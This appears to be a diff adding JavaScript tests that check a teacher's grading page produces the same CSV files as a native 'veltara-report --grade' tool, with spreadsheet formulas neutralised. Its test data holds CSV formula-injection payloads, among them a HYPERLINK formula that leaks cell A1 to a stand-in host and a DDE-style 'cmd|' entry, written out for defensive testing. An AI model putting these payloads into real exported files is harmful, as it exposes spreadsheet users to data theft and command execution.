@@ -334,3 +334,45 @@ describe("sections 4 and 5 beside the native veltara-report --strength", () => {
     });
   }
 });
+
+// The teacher's page downloads the CSV texts that gradeAnswers gives: they
+// must be veltara-report --grade's files, so that every check of those (a
+// spreadsheet runs no cell of them; Excel finds their byte-order mark) holds
+// for the page's too.
+describe("the teacher's grading beside the native veltara-report --grade", () => {
+  const kAnswers = "\ufefffaculty_number;Name;Bn;T\r\n" +
+    "30861;=1+2;5;\r\n" +                       // sent again below: only the last row counts
+    "30862;\"=HYPERLINK(\"\"http://x?x=\"\"&A1;\"\"y\"\")\";13,51;4,614\r\n" +
+    "30861;@SUM(1);13,51;\r\n" +
+    "=1+1;-2+3+cmd|x;1;2\r\n";
+
+  function nativeGrades(extra) {
+    const folder = fs.mkdtempSync(path.join(process.env.TMPDIR ?? "/tmp", "veltara-grades-"));
+    try {
+      fs.writeFileSync(path.join(folder, "answers.csv"), kAnswers);
+      execFileSync(reportBinary, ["--grade", path.join(folder, "answers.csv"), "--grades",
+                                  path.join(folder, "grades.csv"), "--unmatched", path.join(folder, "unmatched.csv"),
+                                  ...extra], { env: { ...process.env, LC_ALL: "C" }, stdio: "pipe" });
+      return ["grades.csv", "unmatched.csv"].map((name) => fs.readFileSync(path.join(folder, name), "utf8"));
+    } finally {
+      fs.rmSync(folder, { recursive: true, force: true });
+    }
+  }
+
+  test("gives the command line's grades and unmatched files, formulas neutralised, byte-order mark first", () => {
+    const result = core.gradeAnswers(kAnswers, {});
+    assert.equal(result.error, null);
+    assert.deepEqual([result.grades, result.unmatched], nativeGrades([]));
+    assert.ok(result.grades.startsWith("\ufeff") && result.unmatched.startsWith("\ufeff"));
+    assert.match(result.grades, /\r\n30862;"'=HYPERLINK\(/);
+    assert.match(result.grades, /\r\n30861;'@SUM\(1\);/);
+    assert.match(result.unmatched, /\r\n2;30861 is given again on line 4, which is graded;"30861;=1\+2;5;"/);
+    assert.match(result.unmatched, /\r\n5;'=1\+1' is not a valid faculty number [^\r]*;"'=1\+1;/);
+  });
+
+  test("refuses points that add up to 0, naming them", () => {
+    const result = core.gradeAnswers(kAnswers, { points: "Bn=0,T=0" });
+    assert.equal(result.error, "the points add up to 0 (Bn=0, T=0): nothing can be graded");
+    assert.equal(result.grades, undefined);
+  });
+});
